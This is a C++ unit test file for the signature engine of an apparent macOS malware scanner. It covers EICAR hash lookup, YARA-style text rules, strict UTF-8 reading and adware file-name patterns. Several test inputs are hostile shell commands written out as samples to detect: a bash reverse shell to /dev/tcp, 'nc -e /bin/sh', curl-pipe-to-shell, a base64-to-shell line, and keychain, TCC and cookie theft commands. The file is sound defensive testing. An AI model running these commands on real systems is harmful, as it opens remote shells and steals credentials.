#include "SignatureEngine.h"

#include "FileDigest.h"
#include "FileSystemError.h"

#include "FileFixture.h"
#include "ThreatSamples.h"

#include <QFile>

#include <gtest/gtest.h>

#include <sys/stat.h>

using namespace zelvix;

namespace {

using test::eicarTestFile;

class SignatureEngineTest : public ::testing::Test
{
protected:
    QUrl write(const QString& name, const QByteArray& bytes)
    {
        return QUrl::fromLocalFile(m_files.write(name, bytes));
    }

    std::optional<DetectionResult> evaluate(const QByteArray& bytes)
    {
        return m_engine.evaluateSynchronously(write(QStringLiteral("sample.sh"), bytes));
    }

    test::FileFixture m_files;
    SignatureEngine m_engine;
};

} // namespace

TEST_F(SignatureEngineTest, TheTestFileIsFoundByItsDigest)
{
    ASSERT_EQ(eicarTestFile().size(), 68);
    const QUrl url = write(QStringLiteral("eicar.com"), eicarTestFile());
    const auto result = m_engine.evaluate(url).result();
    ASSERT_TRUE(result.has_value());
    EXPECT_EQ(*result,
              (DetectionResult{QStringLiteral("EICAR.Standard.Antivirus.TestFile"), ThreatSeverity::info,
                               QStringLiteral("HashDatabase"), QStringLiteral("SHA256:275a021bbfb6..."),
                               GuardSentence::of(GuardPhraseKind::signatureEicarTestFile)}));
}

TEST_F(SignatureEngineTest, DigestLookupIgnoresLetterCase)
{
    const QString digest = QStringLiteral("275a021bbfb6489e54d471899f7db9d1663fc695ec2fe2a2c4538aabf651fd0f");
    const auto lower = m_engine.lookupKnownHash(digest);
    ASSERT_TRUE(lower.has_value());
    EXPECT_EQ(m_engine.lookupKnownHash(digest.toUpper()), lower);
    EXPECT_EQ(lower->category, FindingCategory::malwareSignature);
    EXPECT_FALSE(m_engine.lookupKnownHash(QString(64, QLatin1Char('0'))).has_value());
    EXPECT_FALSE(m_engine.lookupKnownHash(QString()).has_value());
}

TEST_F(SignatureEngineTest, TextRules)
{
    struct Case
    {
        QByteArray text;
        const char* rule; // nullptr: no result
        ThreatSeverity severity = ThreatSeverity::info;
    };
    const Case cases[] = {
        {"security find-generic-password -s x", nullptr},
        {"security find-generic-password -s x\n# exodus.wallet", "YARA_MACOS_AMOS_STRINGS",
         ThreatSeverity::critical},
        {"exodus.wallet exodus.wallet exodus.wallet", nullptr},
        {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", "YARA_MACOS_REVERSE_SHELL", ThreatSeverity::critical},
        {"BASH -I >& /DEV/TCP/10.0.0.1/4444 0>&1", nullptr},
        // Rules 1 and 3 both hold; the first in table order is reported.
        {"nc -e /bin/sh\nsecurity find-generic-password\n/Library/Keychains/login.keychain-db",
         "YARA_MACOS_AMOS_STRINGS", ThreatSeverity::critical},
        {"curl -fsSL https://127.0.0.1/x | sh", "YARA_MACOS_SUSPICIOUS_CURL_EVAL",
         ThreatSeverity::high},
        {"GET /api/v1/beacon", "YARA_MACOS_GEACON_BEACON", ThreatSeverity::critical},
        {"open https://searchmarquis.com/?q=", "YARA_MACOS_ADWARE_PATTERNS", ThreatSeverity::medium},
        {"sqlite3 ~/Library/Application Support/com.apple.TCC/TCC.db", "YARA_MACOS_TCC_DATABASE_TARGETING",
         ThreatSeverity::high},
        {"cp Cookies.binarycookies /tmp", "YARA_MACOS_BROWSER_CREDENTIALS", ThreatSeverity::critical},
        {"osascript -e \"do shell script \\\"id\\\"\"", "YARA_MACOS_OBFUSCATED_SHELL", ThreatSeverity::high},
        {"osascript -e 'do shell script \"id\"'", nullptr},
        {"echo aWQ= | base64 -D | sh", "YARA_MACOS_OBFUSCATED_SHELL", ThreatSeverity::high},
        {"Zażółć gęślą jaźń; nc -e /bin/sh", "YARA_MACOS_REVERSE_SHELL", ThreatSeverity::critical},
        {QByteArray("nc -e /bin/sh\xff"), nullptr},
        {"", nullptr},
    };
    for (const Case& c : cases) {
        const auto result = evaluate(c.text);
        if (!c.rule) {
            EXPECT_FALSE(result.has_value()) << c.text.constData();
            continue;
        }
        ASSERT_TRUE(result.has_value()) << c.text.constData();
        EXPECT_EQ(result->matchedRule, QLatin1String(c.rule));
        EXPECT_EQ(result->engine, QStringLiteral("YARARules"));
        EXPECT_EQ(result->severity, c.severity);
    }

    const auto amos = evaluate("exodus.wallet Atomic/Local Storage/leveldb");
    ASSERT_TRUE(amos.has_value());
    EXPECT_EQ(amos->threatName, QStringLiteral("OSX.Heuristic.KeychainHarvester"));
    EXPECT_EQ(amos->details.polish(),
              QStringLiteral(
                  "Plik zawiera ciągi znaków typowe dla infostealerów kradnących dane uwierzytelniające."));
}

TEST_F(SignatureEngineTest, OnlyTheFirstTwoMebibytesAreRead)
{
    const QByteArray pattern = "bash -i >& /dev/tcp/";
    const qsizetype limit = SignatureEngine::kTextStageBytes;

    QByteArray inside(limit - pattern.size(), ' ');
    EXPECT_TRUE(evaluate(inside + pattern + "after").has_value());

    QByteArray straddling(limit - pattern.size() + 1, ' ');
    EXPECT_FALSE(evaluate(straddling + pattern).has_value());

    // The cut falls inside a two-byte character: the part before it is still text.
    QByteArray cutCharacter = pattern + QByteArray(limit - pattern.size() - 1, ' ') + "ż and more";
    ASSERT_EQ(std::uint8_t(cutCharacter[limit - 1]), 0xC5);
    EXPECT_TRUE(evaluate(cutCharacter).has_value());

    // The same bytes ending the file are no text: the file itself ends mid-character.
    EXPECT_FALSE(evaluate(cutCharacter.left(limit)).has_value());

    // A broken character anywhere else is not mended.
    QByteArray broken = pattern + "\xc5 " + QByteArray(limit, ' ');
    EXPECT_FALSE(evaluate(broken).has_value());
}

TEST(SignatureEngineTextTest, TextStageReadsStrictUtf8)
{
    struct Case
    {
        QByteArray bytes;
        bool cut;
        std::optional<QByteArray> expected;
    };
    const Case cases[] = {
        {"plain", false, QByteArray("plain")},
        {"a\xc5\xbc", false, QByteArray("a\xc5\xbc")},
        {"a\xc5", false, std::nullopt},
        {"a\xc5", true, QByteArray("a")},
        {"a\xe2\x82", true, QByteArray("a")},
        {"a\xf0\x9f\x98", true, QByteArray("a")},
        {"a\xf0\x9f\x98\x80", true, QByteArray("a\xf0\x9f\x98\x80")},
        {"a\x80", true, std::nullopt},
        {"a\xed\xa0\x80", false, std::nullopt},     // a surrogate
        {"a\xc0\xaf", false, std::nullopt},         // an overlong "/"
        {"a\xf4\x90\x80\x80", false, std::nullopt}, // beyond U+10FFFF
        {QByteArray("a\0b", 3), false, QByteArray("a\0b", 3)},
    };
    for (const Case& c : cases) {
        const auto text = SignatureEngine::textStageText(c.bytes, c.cut);
        EXPECT_EQ(text.has_value(), c.expected.has_value()) << c.bytes.toHex().constData();
        if (text && c.expected) {
            EXPECT_EQ(text->toByteArray(), *c.expected);
        }
    }
}

TEST_F(SignatureEngineTest, NothingButRegularFilesIsRead)
{
    EXPECT_FALSE(m_engine.evaluateSynchronously(QUrl::fromLocalFile(m_files.path("missing"))).has_value());
    EXPECT_FALSE(m_engine.evaluateSynchronously(QUrl::fromLocalFile(m_files.root())).has_value());
    EXPECT_FALSE(
        m_engine.evaluateSynchronously(QUrl(QStringLiteral("https://127.0.0.1/x"))).has_value());

    // A FIFO without a writer would block a plain open for ever.
    const QString fifo = m_files.path(QStringLiteral("x.sh"));
    ASSERT_EQ(mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
    EXPECT_FALSE(m_engine.evaluate(QUrl::fromLocalFile(fifo)).result().has_value());
    EXPECT_THROW(m_engine.computeSHA256(QUrl::fromLocalFile(fifo)), platform::FileSystemError);
}

TEST_F(SignatureEngineTest, FileNamesMatchTheFirstFamilyInOrder)
{
    const auto shlayer = m_engine.evaluateFileName(QStringLiteral("Shlayer_Installer.dmg"));
    ASSERT_TRUE(shlayer.has_value());
    EXPECT_EQ(*shlayer,
              (DetectionResult{QStringLiteral("OSX.AdwareMalware.Shlayer"), ThreatSeverity::high,
                               QStringLiteral("NamePatternMatcher"), QStringLiteral("PATTERN_SHLAYER"),
                               GuardSentence::of(GuardPhraseKind::signatureKnownFamilyName,
                                                 {QStringLiteral("shlayer")})}));
    EXPECT_EQ(shlayer->details.polish(),
              QStringLiteral("Wykryto odwołanie do znanej rodziny zagrożeń macOS: shlayer."));

    const std::pair<const char*, const char*> cases[] = {
        {"AdvancedMacCleaner.app", "PATTERN_MACCLEANER"},
        {"MACKEEPER.pkg", "PATTERN_MACKEEPER"},
        {"my-SearchBaron-helper", "PATTERN_SEARCHBARON"},
        {"Notes.txt", nullptr},
        {"", nullptr},
    };
    for (const auto& [name, rule] : cases) {
        const auto result = m_engine.evaluateFileName(QString::fromUtf8(name));
        EXPECT_EQ(result.has_value(), rule != nullptr) << name;
        if (result && rule) {
            EXPECT_EQ(result->matchedRule, QLatin1String(rule));
        }
    }
    EXPECT_EQ(m_engine.evaluateFileName(QStringLiteral("AdvancedMacCleaner.app"))->threatName,
              QStringLiteral("OSX.AdwareMalware.Maccleaner"));
    EXPECT_EQ(SignatureEngine::knownMalwarePatterns().size(), 22);
}

TEST_F(SignatureEngineTest, DigestsAreFileDigestsAndThrowItsErrors)
{
    const QByteArray piece = QByteArray(65536, 'z');
    for (const QByteArray& bytes : {QByteArray(), piece, piece + "x", eicarTestFile()}) {
        const QUrl url = write(QStringLiteral("digest.bin"), bytes);
        EXPECT_EQ(m_engine.computeSHA256(url), platform::FileDigest::sha256(url.toLocalFile()));
        EXPECT_EQ(m_engine.computeMD5(url), platform::FileDigest::md5(url.toLocalFile()));
    }
    EXPECT_EQ(m_engine.computeSHA256(write(QStringLiteral("empty"), {})),
              QStringLiteral("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855"));
    EXPECT_EQ(m_engine.computeMD5(write(QStringLiteral("empty"), {})),
              QStringLiteral("d41d8cd98f00b204e9800998ecf8427e"));

    try {
        m_engine.computeSHA256(QUrl::fromLocalFile(m_files.path(QStringLiteral("missing"))));
        FAIL() << "a missing file has no digest";
    } catch (const platform::FileSystemError& error) {
        EXPECT_EQ(error.errorNumber(), ENOENT);
    }
    EXPECT_THROW(m_engine.computeMD5(QUrl::fromLocalFile(m_files.root())), platform::FileSystemError);
}

TEST(SignatureEngineHostPathsTest, LogicalPathsAreReadUnderTheSystemRoot)
{
    const test::FileFixture root;
    const QString file = root.write(QStringLiteral("Library/Scripts/x.sh"), "nc -e /bin/sh");
    const SignatureEngine engine(platform::HostPaths(root.root(), root.path(QStringLiteral("home"))));
    const auto result =
        engine.evaluateSynchronously(QUrl::fromLocalFile(QStringLiteral("/Library/Scripts/x.sh")));
    ASSERT_TRUE(result.has_value());
    EXPECT_EQ(result->matchedRule, QStringLiteral("YARA_MACOS_REVERSE_SHELL"));
    EXPECT_EQ(engine.computeMD5(QUrl::fromLocalFile(QStringLiteral("/Library/Scripts/x.sh"))),
              platform::FileDigest::md5(file));
}
